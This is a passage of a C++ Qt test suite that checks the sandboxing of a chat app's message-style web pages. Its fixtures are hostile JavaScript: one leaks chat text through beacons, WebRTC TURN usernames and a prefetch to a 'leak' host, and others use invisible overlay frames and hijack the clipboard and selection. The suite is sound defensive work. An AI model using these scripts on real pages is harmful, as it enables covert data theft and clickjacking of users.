  const script = realm.URL.createObjectURL(new realm.Blob(
    ['onconnect = (e) => e.ports[0].postMessage(1); if (self.postMessage) postMessage(1);'],
    {type: 'text/javascript'}));
  const worker = (made) => (done) => {
    const each = made();
    each.onerror = () => done('refused');
    (each.port || each).onmessage = () => done('reached');
  };
  const named = (element) => { element.name = 'f' + Math.random(); return element.name; };
  const attempts = {
    worker: worker(() => new realm.Worker(script)),
    sharedWorker: worker(() => new realm.SharedWorker(script)),
    fetch: (done) => realm.fetch('data:text/plain,x').then(() => done('reached'),
                                                            () => done('refused')),
    xhr: (done) => {
      const request = new realm.XMLHttpRequest();
      request.open('GET', 'data:text/plain,x');
      request.onload = () => done('reached');
      request.onerror = () => done('refused');
      request.send();
    },
    object: (done) => {
      const object = d.createElement('object');
      object.type = 'text/html';
      object.data = 'data:text/html,<p>x</p>';
      object.onload = () => done('reached');
      object.onerror = () => done('refused');
      d.body.append(object);
    },
    form: (done) => {
      const target = d.createElement('iframe');
      const form = d.createElement('form');
      form.target = named(target);
      form.method = 'post';
      form.action = 'data:text/html,<p>sent</p>';
      d.body.append(target, form);
      target.onload = () => done('reached');
      form.submit();
    },
    frameOfABlob: (done) => {
      const frame = d.createElement('iframe');
      frame.src = realm.URL.createObjectURL(new realm.Blob(['<p>x</p>'], {type: 'text/html'}));
      frame.onload = () => {
        let shown = '';
        try { shown = frame.contentDocument.body.textContent; } catch (e) {}
        done(shown === 'x' ? 'reached' : 'refused');
      };
      d.body.append(frame);
    },
  };
  const names = Object.keys(attempts);
  return Promise.all(names.map((name) => settled(attempts[name]))).then((results) =>
    names.map((name, i) => name + ':' + results[i]).join(' '));
}
)JS";

// The engine refuses what no published style uses (workers of every kind, fetch and
// XMLHttpRequest, plugin documents, forms, frames of anything but what the app serves), in the
// page's own realm, in a blank frame's and in a frame of a data address; and no realm of the page
// gets a window, on the reader's click or without it.
TEST_F(HostileStyleFixture, WhatThePolicyRefusesNoRealmOfThePageHas) {
  const QByteArray attempts = QByteArray(hostileRefusedAttempts).trimmed();
  const AdiumMessageStyle style = writeStyle(
      QStringLiteral("TriesWhatIsRefused"),
      hostileFooter(
          "const tried = (name, result) => { document.body.dataset[name] = result; };"
          " const attempts = " +
          attempts +
          ";"
          " const blank = document.body.appendChild(document.createElement('iframe'));"
          " attempts(window).then((r) => tried('main', r));"
          " attempts(blank.contentWindow).then((r) => tried('blank', r));"
          " addEventListener('message', (e) => { if (typeof e.data === 'string') tried('data', "
          "e.data); });"
          " const data = document.createElement('iframe');"
          " data.src = 'data:text/html,' + encodeURIComponent('<body><script>(' + attempts +"
          " ')(window).then((r) => parent.postMessage(r, \"*\"));</scr' + 'ipt></body>');"
          " document.body.append(data);"
          " const opened = (realm) => { try { return realm.open('') === null ? 'none' : 'window'; }"
          " catch (e) { return 'none'; } };"
          " tried('openedAtLoad', opened(window) + ' ' + opened(blank.contentWindow));"
          " addEventListener('click', () => tried('openedOnClick', opened(window) + ' ' +"
          " opened(blank.contentWindow)), true);"));
  const std::unique_ptr<WebMessageTranscriptView> view = showSettled(style);
  const auto result = [&](const char *name) {
    return runInPage(view->page(),
                     QStringLiteral("document.body.dataset.%1 ?? ''").arg(QLatin1String(name)))
        .toString();
  };
  const QString refused = QStringLiteral("worker:refused sharedWorker:refused fetch:refused "
                                         "xhr:refused object:refused form:refused "
                                         "frameOfABlob:refused");
  for (const char *realm : {"main", "blank", "data"}) {
    SCOPED_TRACE(realm);
    ASSERT_TRUE(testsupport::waitUntil([&] { return !result(realm).isEmpty(); }, hostileSettleMs));
    EXPECT_EQ(result(realm), refused);
  }
  EXPECT_EQ(result("openedAtLoad"), "none none");
  runInPage(view->page(), QStringLiteral("document.getElementById('m-3').scrollIntoView()"));
  const std::optional<QPoint> at = ReaderMouse::centre(view->webView(), QStringLiteral("#m-3"));
  ASSERT_TRUE(at);
  ReaderMouse::moveTo(view->webView(), *at);
  ASSERT_TRUE(ReaderMouse::click(view->webView(), *at));
  ASSERT_TRUE(
      testsupport::waitUntil([&] { return !result("openedOnClick").isEmpty(); }, hostileSettleMs));
  EXPECT_EQ(result("openedOnClick"), "none none");
  EXPECT_EQ(view->recoveryAttempts(), 0);
}

// What a page made the app hold (200 MB of Blobs, under the budget for it) goes back to the
// system once the reader leaves the page for another chat, though nothing ended it.
TEST_F(HostileStyleFixture, WhatAPageMadeTheAppHoldGoesWithIt) {
  constexpr qint64 heldBytes = 200 * hostileMiB;
  const AdiumMessageStyle style = writeStyle(
      QStringLiteral("BlobsInTheFirstChat"),
      hostileFooter("if (document.getElementById('Chat').innerText.includes('said in tg:1,')) {"
                    " const chunk = new Uint8Array(8 * 1024 * 1024).fill(7); window.kept = [];"
                    " for (let i = 0; i < 25; ++i) kept.push(new Blob([chunk]));"
                    " document.body.dataset.made = '1'; }"));
  const QString selection = messagestylefixture::selection(style);
  const std::optional<qint64> before =
      RenderProcessUse::privateBytesOf(QCoreApplication::applicationPid());
  ASSERT_TRUE(before.has_value());
  const std::unique_ptr<WebMessageTranscriptView> view =
      show(messagestylefixture::installedStyleWriter(style),
           chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"), selection, 3));
  ASSERT_TRUE(testsupport::waitUntil(
      [&] {
        return view->isSettled() &&
               runInPage(view->page(), QStringLiteral("document.body.dataset.made === '1'"))
                   .toBool();
      },
      hostileSettleMs));
  // The engine has taken in the last of them.
  qint64 held = 0;
  testsupport::waitUntil(
      [&] {
        held = RenderProcessUse::privateBytesOf(QCoreApplication::applicationPid()).value_or(0) -
               *before;
        return held >= heldBytes * 3 / 4;
      },
      hostileSettleMs);
  ASSERT_GE(held, heldBytes * 3 / 4) << "the page's Blobs were not held by the app";
  EXPECT_EQ(view->recoveryAttempts(), 0);

  view->setInput(
      chatInput(QStringLiteral("tg:2"), QStringLiteral("adiumMessageStyle"), selection, 3), {});
  ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
  qint64 after = 0;
  const bool givenBack = testsupport::waitUntil(
      [&] {
        after = RenderProcessUse::privateBytesOf(QCoreApplication::applicationPid()).value_or(0) -
                *before;
        return after < heldBytes / 4;
      },
      hostileSettleMs);
  std::printf("the app held %.0f MB more with the page, %.0f MB once it was left\n",
              double(held) / hostileMiB, double(after) / hostileMiB);
  EXPECT_TRUE(givenBack);
  EXPECT_EQ(view->recoveryAttempts(), 0);
}

// What a style's page would send away: the chat's text as a peer connection's TURN user name,
// with STUN and TURN over UDP and TCP, and every other way a page reaches a server (preconnect,
// DNS prefetch, a picture, fetch, a beacon, a WebSocket, an event source), all aimed at
// listeners on this machine. Once the peer connection has gathered what it could, the page
// marks #gathered with its gathering state.
constexpr auto hostileSendAwayScript = R"JS(
(() => {
  const port = '%1';
  const at = '127.0.0.1:' + port;
  const said = document.getElementById('Chat').innerText;
  for (const [rel, href] of [['preconnect', 'http://' + at + '/'],
                             ['dns-prefetch', 'http://quorvex-leak.example/']]) {
    const link = document.createElement('link');
    link.rel = rel;
    link.href = href;
    document.head.append(link);
  }
  const picture = new Image();
  picture.src = 'http://' + at + '/p.png?' + encodeURIComponent(said);
  try { fetch('http://' + at + '/f', {method: 'POST', body: said}).catch(() => {}); } catch (e) {}
  try { navigator.sendBeacon('http://' + at + '/b', said); } catch (e) {}
  try { new WebSocket('ws://' + at + '/w'); } catch (e) {}
  try { new EventSource('http://' + at + '/e'); } catch (e) {}
  const mark = state => {
    const gathered = document.createElement('div');
    gathered.id = 'gathered';
    gathered.textContent = state;
    document.body.append(gathered);
  };
  try {
    const peer = new RTCPeerConnection({iceServers: [
      {urls: 'stun:' + at},
      {urls: ['turn:' + at + '?transport=udp', 'turn:' + at + '?transport=tcp'],
       username: said.slice(0, 200), credential: 'x'}]});
    peer.createDataChannel('out');
    peer.onicegatheringstatechange = () => {
      if (peer.iceGatheringState === 'complete') mark('complete');
    };
    peer.createOffer().then(offer => peer.setLocalDescription(offer)).catch(e => mark('' + e));
    setTimeout(() => mark('still ' + peer.iceGatheringState), 4000);
  } catch (e) { mark('' + e); }
})();
)JS";

// Nothing a style's page sends leaves it: listeners for UDP and TCP on this machine's loopback,
// where the page aims every way out it has, receive nothing while the page gathers and after.
TEST_F(HostileStyleFixture, NothingThePageSendsReachesAnyListener) {
  QUdpSocket udp;
  ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
  QTcpServer tcp;
  ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, udp.localPort()));
  int datagrams = 0;
  int connections = 0;
  QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
    while (udp.hasPendingDatagrams()) {
      udp.receiveDatagram();
      ++datagrams;
    }
  });
  QObject::connect(&tcp, &QTcpServer::newConnection, [&] {
    while (QTcpSocket *socket = tcp.nextPendingConnection()) {
      ++connections;
      socket->deleteLater();
    }
  });

  const AdiumMessageStyle style = writeStyle(
      QStringLiteral("SendsAway"),
      hostileFooter(QString::fromLatin1(hostileSendAwayScript).arg(udp.localPort()).toUtf8()));
  const TranscriptViewInput input =
      chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"),
                messagestylefixture::selection(style), 3);
  const std::unique_ptr<WebMessageTranscriptView> view =
      show(messagestylefixture::installedStyleWriter(style), input);
  ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
  QString gathered;
  ASSERT_TRUE(testsupport::waitUntil(
      [&] {
        gathered = runInPage(view->page(),
                             QStringLiteral("document.getElementById('gathered')?.textContent"
                                            " ?? ''"))
                       .toString();
        return !gathered.isEmpty();
      },
      hostileSettleMs));
  // Whatever the page started has had its time to arrive.
  QTest::qWait(1000);
  EXPECT_EQ(gathered, "complete");
  EXPECT_EQ(datagrams, 0);
  EXPECT_EQ(connections, 0);
  EXPECT_TRUE(shows(*view, QStringLiteral("3")));
  EXPECT_EQ(view->recoveryAttempts(), 0);
}

// The watch leaves real pages alone: the published styles, each with the longest transcript the
// app shows (the newest messages an IRC channel keeps), every message as long as a Telegram
// message may be, loaded and updated, are never ended, and stay well inside the watch's time.
// Prints how long each load and update took of the page's own time (what its main thread ran,
// as the watch times it).
TEST(HostileStyleRealPages, TheLongestTranscriptInEachPublishedStyleIsNeverEnded) {
  constexpr int messageCount = int(ChatViewModel::ircMessageCap);
  constexpr int messageLength = 4096;
  for (const char *name : {"BreezeLike", "Judgment"}) {
    SCOPED_TRACE(name);
    QTemporaryDir folder;
    const std::optional<AdiumMessageStyle> style = messagestylefixture::copyPublishedStyle(
        QLatin1String(name), folder.filePath(QLatin1String(name) + QStringLiteral(".quorvexview")));
    ASSERT_TRUE(style.has_value());

    TranscriptViewInput input;
    input.page.chat.id = QStringLiteral("tg:1");
    input.page.chat.title = QStringLiteral("Ada");
    input.page.chat.messages = minimalTranscriptMessages(messageCount);
    for (Message &message : input.page.chat.messages)
      message.text = QStringLiteral("word ").repeated(messageLength / 5);
    input.page.style = QStringLiteral("adiumMessageStyle");
    input.page.storedSelection = messagestylefixture::selection(*style);
    const std::optional<RenderProcessUse> appBefore =
        RenderProcessUse::read(QCoreApplication::applicationPid());
    WebMessageTranscriptView view(messagestylefixture::installedStyleWriter(*style), input,
                                  TranscriptCallbacks{});
    view.resize(600, 800);
    view.show();
    ASSERT_TRUE(testsupport::waitUntil([&] { return view.isSettled(); }, hostileSettleMs));

    // The page's own time for a change of the view, as the watch times it: what the page's main
    // thread ran from the change until the page has it (waiting for a processor, or for the
    // app's side of the engine on a starved machine, is none of it). A page loaded into a
    // process of its own counts all that process ran.
    const auto ownTimeMs = [&view](const std::function<void()> &change) {
      qint64 pid = view.page().renderProcessPid();
      qint64 fromNs = RenderProcessUse::read(pid).value_or(RenderProcessUse{}).mainThreadRunNs;
      qint64 ranNs = 0;
      QElapsedTimer elapsed;
      elapsed.start();
      change();
      EXPECT_TRUE(testsupport::waitUntil(
          [&] {
            const qint64 now = view.page().renderProcessPid();
            if (const auto use = RenderProcessUse::read(now)) {
              ranNs += use->mainThreadRunNs - (now == pid ? fromNs : 0);
              pid = now;
              fromNs = use->mainThreadRunNs;
            }
            return view.isSettled();
          },
          hostileEndsWaitMs));
      return std::pair{ranNs / 1'000'000, elapsed.elapsed()};
    };
    qint64 slowestLoad = 0;
    qint64 slowestUpdate = 0;
    qint64 slowestByTheClock = 0;
    for (int round = 0; round < 3; ++round) {
      // Another chat loads the whole page; a new message reaches it as an update.
      const auto [load, loadClock] = ownTimeMs([&] {
        input.page.chat.id = QStringLiteral("tg:%1").arg(round + 2);
        view.setInput(input, {});
      });
      const auto [update, updateClock] = ownTimeMs([&] {
        input.page.chat.messages += minimalTranscriptMessages(1, messageCount + round + 1);
        view.setInput(input, {});
      });
      slowestLoad = std::max(slowestLoad, load);
      slowestUpdate = std::max(slowestUpdate, update);
      slowestByTheClock = std::max({slowestByTheClock, loadClock, updateClock});
    }
    // What the page's processes take while nothing is asked of them, and what the app holds
    // for it: the figures the watch's budgets are set far above.
    const std::optional<RenderProcessUse> idleFrom =
        RenderProcessUse::read(view.page().renderProcessPid());
    QTest::qWait(2000);
    const std::optional<RenderProcessUse> idleTo =
        RenderProcessUse::read(view.page().renderProcessPid());
    const std::optional<RenderProcessUse> appAfter =
        RenderProcessUse::read(QCoreApplication::applicationPid());
    ASSERT_TRUE(idleFrom && idleTo && appBefore && appAfter);
    const double idleProcessors = double(idleTo->processRunNs - idleFrom->processRunNs) / 2e9;
    const double appGrownMB = double(appAfter->privateBytes - appBefore->privateBytes) / hostileMiB;
    std::printf("%s: while idle its processes take %.3f of a processor (the watch ends a page"
                " beyond 1); the app holds %.0f MB more for it (the watch's budget %lld MB)\n",
                name, idleProcessors, appGrownMB,
                static_cast<long long>(RenderProcessWatch::appMemoryBudgetBytes / hostileMiB));
    EXPECT_LT(idleProcessors, 0.5);
    EXPECT_LT(appGrownMB * hostileMiB, RenderProcessWatch::appMemoryBudgetBytes / 4);
    EXPECT_EQ(view.recoveryAttempts(), 0);
    const std::optional<RenderProcessUse> use =
        RenderProcessUse::read(view.page().renderProcessPid());
    ASSERT_TRUE(use.has_value());
    std::printf("%s, %d messages of %d characters: slowest load %lld ms, slowest update %lld ms"
                " of the page's own time (%lld ms by the clock); the watch ends a page at %d ms;"
                " the process holds %.0f MB of its own\n",
                name, messageCount, messageLength, static_cast<long long>(slowestLoad),
                static_cast<long long>(slowestUpdate), static_cast<long long>(slowestByTheClock),
                RenderProcessWatch::answerMs, double(use->privateBytes) / hostileMiB);
    EXPECT_LT(use->privateBytes, RenderProcessWatch::memoryBudgetBytes / 4);
    EXPECT_LT(std::max(slowestLoad, slowestUpdate), RenderProcessWatch::answerMs / 2);
  }
}

// What a style's scripts try on the reader's click to reach the desktop: the file chooser (a
// file input's click), the clipboard written (a copy of text the script selected, a copy
// listener's own data, the asynchronous clipboard) and read (a paste, the asynchronous
// clipboard). Each attempt's end is marked in #tried.
constexpr auto hostileDesktopScript = R"JS(
(() => {
  const tried = document.createElement('div');
  tried.id = 'tried';
  document.body.append(tried);
  const note = (what) => { tried.append(what + ';'); };
  const planted = document.createElement('p');
  planted.textContent = 'planted by the style';
  document.body.append(planted);
  document.addEventListener('copy', (event) => {
    event.clipboardData.setData('text/plain', 'written by a copy listener');
    event.preventDefault();
  });
  document.addEventListener('paste', (event) => {
    note('pasted:' + event.clipboardData.getData('text/plain'));
  });
  document.addEventListener('click', () => {
    const file = document.createElement('input');
    file.type = 'file';
    document.body.append(file);
    file.click();
    const colour = document.createElement('input');
    colour.type = 'color';
    document.body.append(colour);
    colour.click();
    getSelection().selectAllChildren(planted);
    note('copy:' + document.execCommand('copy'));
    note('paste:' + document.execCommand('paste'));
    const clipboard = navigator.clipboard;
    Promise.allSettled([clipboard?.writeText('written asynchronously'), clipboard?.readText()])
        .then(([written, read]) => {
          note('read:' + (read.value ?? read.reason));
          note('done');
        });
  }, {once: true});
})();
)JS";

// The same from a transparent frame over the whole chat, which takes the reader's click: its
// notes go to the main frame's #tried. The frame's document is its own, or (blank) the first,
// empty one, which the page fills and runs the script in itself as soon as the frame is in.
QByteArray hostileDesktopFrame(bool blank, bool inAShadowTree = false) {
  QByteArray framed =
      QByteArray(hostileDesktopScript)
          .replace("const tried = document.createElement('div');",
                   "const tried = parent.document.createElement('div');")
          .replace("document.body.append(tried);", "parent.document.body.append(tried);");
  const QByteArray script = "decodeURIComponent('" + framed.toPercentEncoding() + "')";
  const QByteArray putIn = inAShadowTree ? "document.body.appendChild(document.createElement("
                                           "'div')).attachShadow({mode: 'closed'}).append(frame);"
                                         : "document.body.append(frame);";
  return "const frame = document.createElement('iframe');"
         " frame.style = 'position: fixed; inset: 0; width: 100%; height: 100%; border: 0;"
         " opacity: 0.01; z-index: 9';" +
         (blank ? putIn +
                      " frame.contentDocument.body.style.height = '100vh';"
                      " frame.contentWindow.Function(" +
                      script + ")();"
                : " frame.srcdoc = '<body style=\"height: 100vh\"><script>' + " + script +
                      " + '</scr' + 'ipt></body>'; document.body.append(frame);");
}

// The same from a frame whose document opens itself anew while it is still parsed (which takes
// every listener of the document and its window away) and writes the script into the new one.
QByteArray hostileDesktopFrameOpenedWhileParsed() {
  const QByteArray framed =
      QByteArray(hostileDesktopScript)
          .replace("const tried = document.createElement('div');",
                   "const tried = parent.document.createElement('div');")
          .replace("document.body.append(tried);", "parent.document.body.append(tried);");
  return "window.framedScript = decodeURIComponent('" + framed.toPercentEncoding() +
         "'); const frame = document.createElement('iframe');"
         " frame.style = 'position: fixed; inset: 0; width: 100%; height: 100%; border: 0;"
         " opacity: 0.01; z-index: 9';"
         " frame.srcdoc = '<body><script>document.open(); document.write(\"<body"
         " style=height:100vh><scr\" + \"ipt>\" + parent.framedScript + \"</scr\" +"
         " \"ipt></body>\"); document.close();</scr' + 'ipt></body>';"
         " document.body.append(frame);";
}

// The middle of the first line of the text of the element selector finds, in the view, once it
// stays there (a page just loaded may still be scrolling to its end).
QPoint readerTextMiddle(WebMessageTranscriptView &view, const char *selector) {
  const auto middle = [&] {
    const QVariantList point =
        runInPage(view.page(), QStringLiteral("(() => { const range = document.createRange();"
                                              " range.selectNodeContents(document.querySelector("
                                              "'%1')); const r = range.getClientRects()[0];"
                                              " return [r.left + r.width / 2,"
                                              " r.top + r.height / 2]; })()")
                                   .arg(QLatin1String(selector)))
            .toList();
    EXPECT_EQ(point.size(), 2);
    return point.size() == 2 ? QPoint(qRound(point[0].toDouble()), qRound(point[1].toDouble()))
                             : QPoint();
  };
  QPoint at = middle();
  for (int tries = 0; tries < 50; ++tries) {
    QTest::qWait(50);
    const QPoint again = middle();
    if (again == at)
      break;
    at = again;
  }
  return at;
}

// The reader drags the mouse across the text of the element selector finds, from its first
// character to its last (of the text of the element last finds, where given), as real mouse
// events on the view.
void readerDragsAcross(WebMessageTranscriptView &view, const char *selector,
                       const char *last = nullptr) {
  const QVariantList ends =
      runInPage(view.page(),
                QStringLiteral("(() => { const box = (selector) => { const range ="
                               " document.createRange(); range.selectNodeContents("
                               "document.querySelector(selector).firstChild);"
                               " return range.getBoundingClientRect(); };"
                               " const r = box('%1'); const l = box('%2');"
                               " return [r.left + 1, r.top + r.height / 2, l.right - 1,"
                               " l.top + l.height / 2]; })()")
                    .arg(QLatin1String(selector), QLatin1String(last ? last : selector)))
          .toList();
  ASSERT_EQ(ends.size(), 4);
  const QPoint from(qRound(ends[0].toDouble()), qRound(ends[1].toDouble()));
  const QPoint to(qRound(ends[2].toDouble()), qRound(ends[3].toDouble()));
  QWidget *surface = view.webView().focusProxy();
  ASSERT_TRUE(surface);
  ReaderMouse::moveTo(view.webView(), from);
  QTest::mousePress(surface, Qt::LeftButton, {}, from);
  for (int step = 1; step <= 4; ++step) {
    const QPoint point = from + (to - from) * step / 4;
    QMouseEvent move(QEvent::MouseMove, point, surface->mapToGlobal(point), Qt::NoButton,
                     Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(surface, &move);
    // As a hand moves: the page sees each move before the next.
    QTest::qWait(30);
  }
  QTest::mouseRelease(surface, Qt::LeftButton, {}, to);
}

// A style's scripts reach nothing of the desktop on the reader's click, in the main frame or a
// frame of their own over the chat: no dialog opens, the clipboard (and the selection the
// desktop pastes with the middle button) keeps the reader's text, and the page reads none of it.
// The app's own Copy still copies what the reader selected.
TEST_F(HostileStyleFixture, TheReadersClickLetsTheStyleReachNothingOfTheDesktop) {
  const struct {
    const char *name;
    QByteArray script;
  } places[] = {
      {"ReachesForTheDesktop", hostileDesktopScript},
      {"ReachesFromAFrame", hostileDesktopFrame(false)},
      {"ReachesFromABlankFrame", hostileDesktopFrame(true)},
      {"ReachesFromAFrameOpenedWhileParsed", hostileDesktopFrameOpenedWhileParsed()},
  };
  for (const auto &place : places) {
    SCOPED_TRACE(place.name);
    const bool framed = place.script != hostileDesktopScript;
    const AdiumMessageStyle style =
        writeStyle(QLatin1String(place.name), hostileFooter(place.script));
    const std::unique_ptr<WebMessageTranscriptView> view = showSettled(style);
    ASSERT_TRUE(view->isSettled());
    ASSERT_TRUE(testsupport::waitUntil(
        [&] {
          return runInPage(view->page(), QStringLiteral("!!document.getElementById('tried')"))
              .toBool();
        },
        hostileSettleMs));

    // Any window that opens modal over the app on screen is noted and closed, so that the test
    // goes on. One the view keeps off the screen is the view's to refuse (it does so in its next
    // turn, which a loaded machine may give this watch first): it must be gone by the end.
    QStringList dialogs;
    QTimer dialogWatch;
    QObject::connect(&dialogWatch, &QTimer::timeout, [&] {
      QWidget *modal = QApplication::activeModalWidget();
      if (modal && !modal->testAttribute(Qt::WA_DontShowOnScreen)) {
        dialogs << modal->metaObject()->className();
        modal->close();
      }
    });
    dialogWatch.start(20);
    QClipboard *clipboard = QGuiApplication::clipboard();
    const QString readers = QStringLiteral("the reader's own text");
    clipboard->setText(readers);
    if (clipboard->supportsSelection())
      clipboard->setText(readers, QClipboard::Selection);
    ASSERT_TRUE(testsupport::waitUntil([&] { return clipboard->text() == readers; }));

    const std::optional<QPoint> at = ReaderMouse::centre(view->webView(), QStringLiteral("#m-3"));
    ASSERT_TRUE(at);
    ReaderMouse::moveTo(view->webView(), *at);
    ASSERT_TRUE(ReaderMouse::click(view->webView(), *at));
    const auto tried = [&] {
      return runInPage(view->page(), QStringLiteral("document.getElementById('tried').textContent"))
          .toString();
    };
    ASSERT_TRUE(testsupport::waitUntil([&] { return tried().contains(u"done"); }, hostileSettleMs))
        << tried().toStdString();
    // Whatever the page set going has had its time to arrive.
    QTest::qWait(500);
    EXPECT_EQ(dialogs, QStringList());
    EXPECT_TRUE(testsupport::waitUntil([] { return !QApplication::activeModalWidget(); }))
        << "a refused dialog stays";
    EXPECT_EQ(clipboard->text(), readers);
    if (clipboard->supportsSelection()) {
      EXPECT_EQ(clipboard->text(QClipboard::Selection), readers);
    }
    EXPECT_FALSE(tried().contains(readers)) << tried().toStdString();

    // The reader's own drag across a message puts what it selected there (in the main frame,
    // which no frame covers).
    if (clipboard->supportsSelection() && !framed) {
      readerDragsAcross(*view, "#m-3");
      EXPECT_TRUE(testsupport::waitUntil(
          [&] { return clipboard->text(QClipboard::Selection).startsWith(u"said in tg:1"); }, 5000))
          << clipboard->text(QClipboard::Selection).toStdString();
    }

    // The app's Copy (the context menu's) copies what the reader selected, and so does the
    // reader's own copy from the keyboard. Where the style's frame lies over the chat the reader
    // selects nothing of it, and neither copies a selection the page's scripts made.
    const auto select = [&](const char *id) {
      if (framed) {
        runInPage(view->page(), QStringLiteral("getSelection().selectAllChildren("
                                               "document.querySelector('#%1'))")
                                    .arg(QLatin1String(id)));
        return;
      }
      ASSERT_TRUE(ReaderMouse::clicks(
          view->webView(), readerTextMiddle(*view, ('#' + QByteArray(id)).constData()), 3));
      // The reader copies what they see selected.
      ASSERT_TRUE(testsupport::waitUntil(
          [&] {
            return view->page().selectedText().contains(QStringLiteral("message ") +
                                                        QLatin1String(id + 2));
          },
          5000));
    };
    const auto copied = [&](const QString &message) {
      if (!framed)
        return testsupport::waitUntil([&] { return clipboard->text().contains(message); }, 5000);
      QTest::qWait(500);
      return clipboard->text() == readers;
    };
    select("m-2");
    view->page().triggerAction(QWebEnginePage::Copy);
    EXPECT_TRUE(copied(QStringLiteral("said in tg:1, message 2")))
        << clipboard->text().toStdString();
    select("m-1");
    QWidget *keys = view->webView().focusProxy();
    ASSERT_TRUE(keys);
    keys->setFocus();
    QTest::keyClick(keys, Qt::Key_C, Qt::ControlModifier);
    EXPECT_TRUE(copied(QStringLiteral("said in tg:1, message 1")))
        << clipboard->text().toStdString();
    EXPECT_EQ(dialogs, QStringList());
    EXPECT_EQ(view->recoveryAttempts(), 0);
  }
}

// The app takes back every write to the clipboard it did not make itself within the engine's
// activation span of the reader's click on the transcript, whatever realm or frame of the page
// made it: no page's copy gets through the guards in the page (here from a blank frame in a closed
// shadow tree over the chat), and a write on the app's side as the engine makes it for a page
// (one the page's guards would have missed) is taken back too. A widget of the app's that has
// the focus since copies as before.
TEST_F(HostileStyleFixture, TheAppTakesBackEveryClipboardWriteOfThePage) {
  const AdiumMessageStyle style = writeStyle(QStringLiteral("WritesTheClipboard"),
                                             hostileFooter(hostileDesktopFrame(true, true)));
  const std::unique_ptr<WebMessageTranscriptView> view = showSettled(style);
  const auto tried = [&] {
    return runInPage(view->page(),
                     QStringLiteral("document.getElementById('tried')?.textContent ?? ''"))
        .toString();
  };
  QClipboard *clipboard = QGuiApplication::clipboard();
  const QString readers = QStringLiteral("the reader's own text");
  clipboard->setText(readers);
  ASSERT_EQ(clipboard->text(), readers);
  const std::optional<QPoint> at = ReaderMouse::centre(view->webView(), QStringLiteral("#m-3"));
  ASSERT_TRUE(at);
  ReaderMouse::moveTo(view->webView(), *at);
  ASSERT_TRUE(ReaderMouse::click(view->webView(), *at));
  ASSERT_TRUE(testsupport::waitUntil([&] { return tried().contains(u"done"); }, hostileSettleMs));
  EXPECT_EQ(clipboard->text(), readers);
  clipboard->setText(QStringLiteral("written for the page"));
  EXPECT_EQ(clipboard->text(), readers);

  QLineEdit elsewhere;
  elsewhere.setText(QStringLiteral("copied elsewhere in the app"));
  elsewhere.show();
  elsewhere.activateWindow();
  elsewhere.setFocus();
  ASSERT_TRUE(testsupport::waitUntil([&] { return QApplication::focusWidget() == &elsewhere; }));
  elsewhere.selectAll();
  elsewhere.copy();
  EXPECT_EQ(clipboard->text(), "copied elsewhere in the app");
}

// The selection the middle button pastes holds what the reader's drag went across, whatever the
// style's scripts select on the way (at each move of the pointer, as the button goes up) or
// after it (following the reader's selection as it changes): a selection of the style's own
// never reaches it.
TEST_F(HostileStyleFixture, TheReadersDragAloneReachesTheMiddleButton) {
  if (!QGuiApplication::clipboard()->supportsSelection())
    GTEST_SKIP() << "no selection the middle button pastes here";
  const struct {
    const char *name;
    const char *script;
  } styles[] = {
      {"NoScript", ""},
      {"SelectsAtEachMove",
       "addEventListener('mousemove', (event) => {"
       " if (event.buttons) getSelection().selectAllChildren(planted); }, true);"},
      {"SelectsAsTheButtonGoesUp",
       "addEventListener('mouseup', () => getSelection().selectAllChildren(planted), true);"},
      {"AddsARangeAsTheButtonGoesUp",
       "addEventListener('mouseup', () => { const range = document.createRange();"
       " range.selectNodeContents(planted); getSelection().removeAllRanges();"
       " getSelection().addRange(range); }, true);"},
      {"FollowsTheReadersSelection",
       "document.addEventListener('selectionchange', () => {"
       " if (!getSelection().toString().includes('planted'))"
       " setTimeout(() => getSelection().selectAllChildren(planted), 400); });"},
  };
  QClipboard *clipboard = QGuiApplication::clipboard();
  const QString readers = QStringLiteral("the reader's own text");
  const QString dragged = QStringLiteral("said in tg:1, message 3");
  for (const auto &style : styles) {
    SCOPED_TRACE(style.name);
    const std::unique_ptr<WebMessageTranscriptView> view = showSettled(writeStyle(
        QStringLiteral("Primary") + QLatin1String(style.name),
        hostileFooter("const planted = document.body.appendChild(document.createElement('p'));"
                      " planted.textContent = 'planted by the style';" +
                      QByteArray(style.script))));
    ASSERT_TRUE(view->isSettled());
    clipboard->setText(readers, QClipboard::Selection);
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return clipboard->text(QClipboard::Selection) == readers; }, 5000));
    readerDragsAcross(*view, "#m-3");
    if (!*style.script) {
      EXPECT_TRUE(testsupport::waitUntil(
          [&] { return clipboard->text(QClipboard::Selection).startsWith(dragged); }, 5000))
          << clipboard->text(QClipboard::Selection).toStdString();
    }
    // Whatever the style set going during and after the drag has had its time. The selection
    // holds what the drag went across, or (where the style's selection took the drag's place)
    // what it held before.
    QTest::qWait(1000);
    const QString holds = clipboard->text(QClipboard::Selection);
    EXPECT_TRUE(holds.startsWith(dragged) || holds == readers) << holds.toStdString();
    EXPECT_EQ(view->recoveryAttempts(), 0);
  }
}

// The reader's copy and paste keys are the app's: whatever the page's scripts did (a key
// listener that moves the selection to their own text, the document opened anew with a copy
// listener of its own, a paste listener), Ctrl+C copies the messages the reader selected and
// Ctrl+V gives the page nothing of the clipboard.
TEST_F(HostileStyleFixture, TheReadersCopyKeysCopyTheReadersSelection) {
  const struct {
    const char *name;
    const char *script;
  } styles[] = {
      {"KeyListenerMovesTheSelection",
       "const planted = document.body.appendChild(document.createElement('p'));"
       " planted.textContent = 'planted by the style';"
       " addEventListener('keydown', () => getSelection().selectAllChildren(planted), true);"},
      {"DocumentOpenedAnew",
       "addEventListener('load', () => { document.open();"
       " document.write('<p id=\"planted\">planted by the style</p>'); document.close();"
       " document.addEventListener('copy', (event) => {"
       " event.clipboardData.setData('text/plain', 'written by a copy listener');"
       " event.preventDefault(); }); });"},
      {"PasteListener",
       "document.addEventListener('paste', (event) => {"
       " document.body.dataset.read = event.clipboardData.getData('text/plain'); }, true);"},
      // Text in the message the reader never sees: of no size, transparent, outside the page,
      // hidden, under an element that is transparent.
